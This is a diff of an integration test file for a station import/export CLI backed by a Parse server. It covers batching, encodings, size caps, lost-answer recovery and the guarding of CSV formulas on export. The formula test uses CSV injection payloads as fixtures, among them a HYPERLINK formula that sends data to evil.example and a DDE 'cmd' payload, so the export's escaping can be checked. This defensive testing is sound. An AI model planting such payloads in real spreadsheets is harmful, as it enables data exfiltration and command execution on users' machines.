@@ -4,13 +4,15 @@
 // Stations made here have ids or names starting with "ioT" and are removed
 // after each test; the demo stations are only read and imported back as they are.
 import { execFile } from 'node:child_process';
-import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
+import { createReadStream, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
+import { createServer } from 'node:http';
+import type { AddressInfo } from 'node:net';
 import { tmpdir } from 'node:os';
 import { join, relative } from 'node:path';
 import { afterAll, afterEach, describe, expect, it } from 'vitest';
 import { REPO_DIR, SERVER_DIR } from '../lib/config.mjs';
-import { csvRecord } from '../lib/csv.mjs';
-import { exportStations } from '../lib/export.mjs';
+import { csvRecord, readCsv } from '../lib/csv.mjs';
+import { exportStations, run as runExport } from '../lib/export.mjs';
 import { importStations, run as runImport, type ImportProblem } from '../lib/import.mjs';
 import { CSV_COLUMNS } from '../lib/station-forms.mjs';
 import { APP_ID, MASTER_KEY, PARSE_URL, type Json, type StationJson, allStations, call, find } from './parse-rest';
@@ -26,9 +28,19 @@ async function ownStations(): Promise<StationJson[]> {
 }
 
 afterEach(async () => {
-  for (const { objectId } of await ownStations()) {
-    const { status } = await call('DELETE', `/classes/Place/${objectId}`, { as: 'master' });
-    expect(status).toBe(200);
+  // ids only, a page at a time: some tests store a thousand long stations
+  const where = JSON.stringify({ $or: [{ objectId: { $regex: '^ioT' } }, { name: { $regex: '^ioT' } }] });
+  for (;;) {
+    const ids = (await find<{ objectId: string }>('Place', { where, keys: 'objectId' }, 'master')).map(
+      (s) => s.objectId,
+    );
+    if (ids.length === 0) break;
+    const requests = ids.map((id) => ({
+      method: 'DELETE',
+      path: `${new URL(PARSE_URL).pathname}/classes/Place/${id}`,
+    }));
+    const { status, json } = await call('POST', '/batch', { as: 'master', body: { requests } });
+    expect(status, JSON.stringify(json)).toBe(200);
   }
 });
 
@@ -431,9 +443,369 @@ describe('the stations command', () => {
     [['import', '/nowhere/a.csv'], 'no such file'],
     [['export', 'a.csv', 'b.csv'], 'one file expected'],
     [['export', '/nowhere/a.geojson'], 'cannot be written (ENOENT)'],
+    [['export', 'a.geojson', '--keep-formulas'], '--keep-formulas is for CSV files'],
   ])('answers %j with status 2', async (args, message) => {
     const { status, stderr } = await stations(args);
     expect(stderr).toContain(message);
     expect(status).toBe(2);
+  });
+});
+
+/** `stations import ARGS` in this process: its exit status and every line it printed. */
+async function importCommand(args: string[], config = settings): Promise<{ status: number; printed: string[] }> {
+  const printed: string[] = [];
+  const status = await runImport(args, { config, out: (l) => printed.push(l), err: (l) => printed.push(l) });
+  return { status, printed };
+}
+
+/** How many stations of these tests are stored (ids only). */
+async function ownCount(): Promise<number> {
+  const where = JSON.stringify({ $or: [{ objectId: { $regex: '^ioT' } }, { name: { $regex: '^ioT' } }] });
+  const { json } = await call('GET', `/classes/Place?${new URLSearchParams({ where, count: '1', limit: '0' })}`, {
+    as: 'master',
+  });
+  return json.count as number;
+}
+
+describe("stations import applies the server's checks of a request before writing any", () => {
+  const deep = (levels: number): unknown => (levels === 0 ? 1 : { x: deep(levels - 1) });
+  // [what is wrong, the cells of the last row, member, what the reason says]
+  const cases: [string, Record<string, string>, string, string][] = [
+    ['a NUL in a text', { description: 'ioT \u0000 nul' }, 'description', 'texts may not hold a NUL character'],
+    [
+      'a period nested deeper than a request may be',
+      { periods: JSON.stringify([{ open: { day: 1, time: '0900', x: deep(120) }, close: { day: 1, time: '1800' } }]) },
+      'periods',
+      'periods nests too deep: a request may nest 100 levels',
+    ],
+    [
+      // 7 million characters of 3 bytes each: under the cap of a cell, over the server's body limit
+      'a row whose write is larger than the server reads',
+      { description: '€'.repeat(7_000_000) },
+      '(row)',
+      'the row is too large to send: its write is 20.03 MB, the server reads at most 20 MB a request',
+    ],
+  ];
+
+  it.each(cases)('refuses %s in row 600 of 600, on the dry run too', async (_, cells, member, message) => {
+    const rows = Array.from({ length: 599 }, (_, i) => csvCellsOf({ name: `ioT ${i}` }));
+    const path = csvFile('server-checks.csv', [...rows, csvCellsOf({ name: 'ioT last', ...cells })]);
+    for (const dryRun of [true, false]) {
+      const result = await importStations(settings, path, { dryRun });
+      expect(result.problems).toEqual([{ line: 601, member, message: expect.stringContaining(message) }]);
+      expect(result).toMatchObject({ rows: 600, badRows: 1, written: false, created: 0 });
+    }
+    expect(await ownCount()).toBe(0);
+  });
+
+  it('sends long rows in batches that fit in the body limit: 1,000 rows, the last 500 with 45 KB descriptions', async () => {
+    const long = 'x'.repeat(45 * 1024);
+    const rows = Array.from({ length: 1000 }, (_, i) =>
+      csvCellsOf({ name: `ioT long ${i}`, ...(i >= 500 ? { description: long } : {}) }),
+    );
+    const path = csvFile('long-rows.csv', rows);
+    const dry = await importCommand([path, '--dry-run']);
+    expect(dry.printed.at(-1)).toMatch(/^1000 rows sound: 1000 to create/);
+    const { status, printed } = await importCommand([path]);
+    expect(printed.at(-1)).toMatch(/^1000 rows written: 1000 created, 0 updated, 0 unchanged/);
+    expect(status).toBe(0);
+    expect(await ownCount()).toBe(1000);
+  });
+});
+
+describe('stations import reads a file in its encoding', () => {
+  const bytesFile = (name: string, ...parts: (string | number[])[]) => {
+    const path = join(dir, name);
+    writeFileSync(path, Buffer.concat(parts.map((p) => (typeof p === 'string' ? Buffer.from(p) : Buffer.from(p)))));
+    return path;
+  };
+  // "ioT Café €" as a Western code page writes it: é is 0xE9, € is 0x80 in windows-1252
+  const western = () =>
+    bytesFile('western.csv', 'name,latitude,longitude\nioT Caf', [0xe9, 0x20, 0x80], ',48.85,2.35\n');
+
+  it('refuses a CSV file that is not UTF-8 with the line and byte, on the dry run too', async () => {
+    const path = western();
+    for (const args of [[path, '--dry-run'], [path]]) {
+      const { status, printed } = await importCommand(args);
+      expect(printed.slice(1)).toEqual([
+        'line 2: not UTF-8: line 2, byte 0xE9 (byte 32 of the file); save it as UTF-8, ' +
+          'or give its encoding (--encoding latin1, windows-1252, iso-8859-15)',
+        '1 problem: nothing written',
+      ]);
+      expect(status).toBe(1);
+    }
+    expect(await ownCount()).toBe(0);
+  });
+
+  it.each([
+    ['windows-1252', 'ioT Café €'],
+    ['cp1252', 'ioT Café €'],
+    ['latin1', 'ioT Café \u0080'],
+  ])('reads it with --encoding %s', async (encoding, name) => {
+    const { status, printed } = await importCommand([western(), '--encoding', encoding]);
+    expect(printed.at(-1)).toMatch(/^1 rows written: 1 created/);
+    expect(status).toBe(0);
+    expect((await ownStations()).map((s) => s.name)).toEqual([name]);
+  });
+
+  it('refuses a GeoJSON file that is not UTF-8, and --encoding for one', async () => {
+    const path = bytesFile(
+      'western.geojson',
+      '{"type":"FeatureCollection","features":[\n{"type":"Feature","geometry":{"type":"Point","coordinates":[2,48]},' +
+        '"properties":{"name":"ioT Caf',
+      [0xe9],
+      '"}}]}',
+    );
+    const result = await importStations(settings, path);
+    expect(result.problems).toEqual([
+      { line: 2, member: '(file)', message: expect.stringMatching(/^not UTF-8: line 2, byte 0xE9 .*save it as UTF-8/) },
+    ]);
+    const declared = await importCommand([path, '--encoding', 'latin1']);
+    expect(declared.printed).toContain('--encoding is for CSV files: GeoJSON is UTF-8');
+    expect(declared.status).toBe(2);
+  });
+
+  it.each([
+    [['--encoding', 'ebcdic'], 'unknown encoding "ebcdic"'],
+    [['--encoding'], '--encoding needs a name'],
+  ])('answers %j with status 2', async (args, message) => {
+    const { status, printed } = await importCommand([western(), ...args]);
+    expect(printed[0]).toContain(message);
+    expect(status).toBe(2);
+  });
+});
+
+describe('stations import caps the size of a CSV cell and of a row', () => {
+  it('reports a cell over 8 MB and a row over 16 MB with their lines, and checks the rows after them', async () => {
+    const path = csvFile('huge.csv', [
+      csvCellsOf({ name: 'ioT fine' }),
+      csvCellsOf({ name: 'ioT huge cell', description: 'x'.repeat(9 * 1024 * 1024) }),
+      csvCellsOf({
+        name: 'ioT huge row',
+        description: 'x'.repeat(6 * 1024 * 1024),
+        presentation: 'y'.repeat(6 * 1024 * 1024),
+        discount: 'z'.repeat(6 * 1024 * 1024),
+      }),
+      csvCellsOf({ name: 'ioT bad', type: 'spa' }),
+    ]);
+    const result = await importStations(settings, path, { dryRun: true });
+    expect(result.problems).toEqual([
+      {
+        line: 3,
+        member: '(row)',
+        message: 'the cell of column description is larger than 8 MB, the largest a cell may be',
+      },
+      { line: 4, member: '(row)', message: 'the row is larger than 16 MB, the largest a row may be' },
+      { line: 5, member: 'type', message: expect.stringContaining('type must be one of') },
+    ]);
+    expect(result).toMatchObject({ rows: 4, badRows: 3 });
+  });
+});
+
+describe('stations export keeps spreadsheets from running formulas', () => {
+  const formulas = {
+    objectId: 'ioTf1',
+    name: 'ioT=HYPERLINK',
+    description: '=HYPERLINK("https://evil.example/?"&A1,"Click")',
+    discount: '@SUM(1+1)',
+    addressL1: '-A1+B1',
+    addressL2: '\tcmd',
+    city: '\rParis',
+    phoneNumber: '+33 1 00 00 00 00',
+    presentation: "+cmd|' /C calc'!A0",
+    googleId: "'=already marked",
+    location: { __type: 'GeoPoint', latitude: -48.85, longitude: -2.35 },
+    isAvailableOnApp: false,
+  };
+  // the cells of the row a CSV export writes for it, guarded and kept
+  const guarded = {
+    description: `'${formulas.description}`,
+    discount: "'@SUM(1+1)",
+    addressL1: "'-A1+B1",
+    addressL2: "'\tcmd",
+    city: "'\rParis",
+    phoneNumber: "'+33 1 00 00 00 00",
+    presentation: `'${formulas.presentation}`,
+    googleId: "''=already marked",
+    latitude: '-48.85',
+    longitude: '-2.35',
+  };
+  const plain = { objectId: 'ioTf2', name: 'ioT -5', discount: '-5', phoneNumber: '+33100000000', city: "'quoted'" };
+
+  async function rowOf(path: string, id: string): Promise<Record<string, string>> {
+    let header: string[] = [];
+    for await (const { cells } of readCsv(createReadStream(path, 'utf8'))) {
+      if (header.length === 0) header = cells;
+      else if (cells[0] === id) return Object.fromEntries(header.map((c, i) => [c, cells[i] ?? '']));
+    }
+    throw new Error(`${id} is not in ${path}`);
+  }
+
+  it('marks a cell a spreadsheet would run, leaves numbers, and reads the file back unchanged', async () => {
+    await create(formulas);
+    await create({ ...plain, location: { __type: 'GeoPoint', latitude: 1, longitude: -0.5 } });
+    const path = join(dir, 'formulas.csv');
+    await exportStations(settings, path);
+    expect(await rowOf(path, 'ioTf1')).toMatchObject(guarded);
+    // plain numbers and a quote before anything else are no formula: as stored
+    expect(await rowOf(path, 'ioTf2')).toMatchObject({ ...plain, longitude: '-0.5' });
+
+    const before = await allStations();
+    const back = await importStations(settings, path);
+    expect(back).toMatchObject({ problemCount: 0, created: 0, updated: 0, unchanged: before.length });
+    expect(await allStations()).toEqual(before);
+  });
+
+  it('writes texts as stored with --keep-formulas', async () => {
+    await create(formulas);
+    const path = join(dir, 'raw.csv');
+    const status = await runExport([path, '--keep-formulas'], { config: settings, out: () => {}, err: () => {} });
+    expect(status).toBe(0);
+    const { objectId, location, isAvailableOnApp, ...texts } = formulas;
+    expect(await rowOf(path, objectId)).toMatchObject({ ...texts, latitude: String(location.latitude) });
+    expect(isAvailableOnApp).toBe(false);
+  });
+});
+
+/**
+ * A proxy in front of the server that passes every request on, and cuts the
+ * connection of the `cutBatch`-th batch once the server has answered it: the
+ * batch is written, its answer lost, as when a server stops mid-answer. With
+ * `stopAfterCut`, it then stops listening, as a stopped server does.
+ */
+async function cuttingProxy(cutBatch: number, { stopAfterCut = false } = {}) {
+  let batches = 0;
+  const target = new URL(PARSE_URL).origin;
+  const proxy = createServer((req, res) => {
+    const chunks: Buffer[] = [];
+    req.on('data', (c: Buffer) => chunks.push(c));
+    req.on('end', () => {
+      const headers = Object.fromEntries(
+        Object.entries(req.headers).filter(
+          (e): e is [string, string] =>
+            typeof e[1] === 'string' && !['host', 'connection', 'content-length'].includes(e[0]),
+        ),
+      );
+      const body = chunks.length > 0 ? Buffer.concat(chunks) : undefined;
+      void fetch(target + (req.url ?? '/'), { method: req.method, headers, body }).then(async (answer) => {
+        const text = await answer.text();
+        if (req.url?.endsWith('/batch') && ++batches === cutBatch) {
+          req.socket.destroy();
+          if (stopAfterCut) {
+            proxy.close();
+            proxy.closeAllConnections();
+          }
+          return;
+        }
+        res.writeHead(answer.status, { 'Content-Type': answer.headers.get('content-type') ?? 'application/json' });
+        res.end(text);
+      });
+    });
+  });
+  await new Promise<void>((listening) => proxy.listen(0, '127.0.0.1', listening));
+  const { port } = proxy.address() as AddressInfo;
+  return {
+    settings: { ...settings, serverUrl: `http://127.0.0.1:${port}${new URL(PARSE_URL).pathname}` },
+    stop: () => new Promise<void>((closed) => (proxy.listening ? proxy.close(() => closed()) : closed())),
+  };
+}
+
+describe('stations import after a batch answer is lost', () => {
+  // 30 rows, batches of 10 one at a time: the second batch is written, its answer lost
+  it.each([
+    [
+      'the server still answers',
+      false,
+      [
+        "line 12 to line 21: the server's answer was lost (fetch failed: other side closed): these 10 rows may have been written",
+        'looked up by objectId afterwards: 10 of the 10 rows with one are stored as the file asks (counted as written below), 0 are not',
+        'write failed after 20 created, 0 updated, 0 unchanged; the rows from line 22 on were not sent',
+      ],
+    ],
+    [
+      'the server has stopped',
+      true,
+      [
+        "line 12 to line 21: the server's answer was lost (fetch failed: other side closed): these 10 rows may have been written",
+        expect.stringMatching(
+          /^could not look up the 10 rows with an objectId afterwards \(fetch failed: .*ECONNREFUSED.*\): they may have been written; importing the file again is safe for them/,
+        ),
+        'write failed after 10 created, 0 updated, 0 unchanged; 10 rows may have been written (above); the rows from line 22 on were not sent',
+      ],
+    ],
+  ])('counts rows with an objectId by id when %s', async (_, stopAfterCut, lines) => {
+    const rows = Array.from({ length: 30 }, (_, i) => csvCellsOf({ objectId: `ioTlost${i}`, name: `ioT lost ${i}` }));
+    const path = csvFile('lost-ids.csv', rows);
+    const proxy = await cuttingProxy(2, { stopAfterCut });
+    try {
+      const printed: string[] = [];
+      const status = await runImport([path], {
+        config: proxy.settings,
+        out: (l) => printed.push(l),
+        err: (l) => printed.push(l),
+        batching: { chunkRows: 10, concurrency: 1 },
+      });
+      expect(printed.slice(1).map((l) => l.replace(/ \(\d+\.\d s\)$/, ''))).toEqual(lines);
+      expect(status).toBe(1);
+    } finally {
+      await proxy.stop();
+    }
+    // what the server holds: the first two batches
+    expect((await ownStations()).map((s) => s.objectId).sort()).toEqual(
+      Array.from({ length: 20 }, (_, i) => `ioTlost${i}`).sort(),
+    );
+    // and the same file imported again writes the rest, and only the rest
+    const again = await importStations(settings, path);
+    expect(again).toMatchObject({ created: 10, unchanged: 20, failures: [] });
+  });
+
+  it('sends no more of a chunk cut into several batches once an answer is lost', async () => {
+    // 9 rows of 6 MB as sent (2 million 3-byte characters): one chunk, three batches of 3
+    const rows = Array.from({ length: 9 }, (_, i) =>
+      csvCellsOf({ objectId: `ioTwide${i}`, name: `ioT wide ${i}`, description: '€'.repeat(2_000_000) }),
+    );
+    const proxy = await cuttingProxy(1);
+    let result;
+    try {
+      result = await importStations(proxy.settings, csvFile('lost-wide.csv', rows));
+    } finally {
+      await proxy.stop();
+    }
+    expect(result).toMatchObject({
+      lost: [{ from: { line: 2 }, to: { line: 4 }, rows: 3 }],
+      lostCheck: { withId: 3, stored: 3, notStored: 0, error: null },
+      skipped: [
+        { from: { line: 5 }, to: { line: 7 }, rows: 3 },
+        { from: { line: 8 }, to: { line: 10 }, rows: 3 },
+      ],
+      created: 3,
+      failures: [],
+    });
+    expect(await ownCount()).toBe(3);
+  });
+
+  it('lists the rows without objectId that may be doubled', async () => {
+    // rows 0 to 29 on lines 2 to 31; those of the lost batch with an id (lines 15 and 18) split its run
+    const rows = Array.from({ length: 30 }, (_, i) =>
+      csvCellsOf({ name: `ioT lost ${i}`, objectId: i === 13 || i === 16 ? `ioTlost${i}` : null }),
+    );
+    const proxy = await cuttingProxy(2);
+    let result;
+    try {
+      result = await importStations(proxy.settings, csvFile('lost-new.csv', rows), { chunkRows: 10, concurrency: 1 });
+    } finally {
+      await proxy.stop();
+    }
+    expect(result.lost).toEqual([
+      { from: { line: 12 }, to: { line: 21 }, rows: 10, message: 'fetch failed: other side closed' },
+    ]);
+    expect(result.lostCheck).toEqual({ withId: 2, stored: 2, notStored: 0, error: null });
+    expect(result.mayBeDoubled).toEqual([
+      { from: { line: 12 }, to: { line: 14 }, rows: 3 },
+      { from: { line: 16 }, to: { line: 17 }, rows: 2 },
+      { from: { line: 19 }, to: { line: 21 }, rows: 3 },
+    ]);
+    expect(result).toMatchObject({ created: 12, notSentFrom: { line: 22 } });
+    expect(await ownCount()).toBe(20);
   });
 });
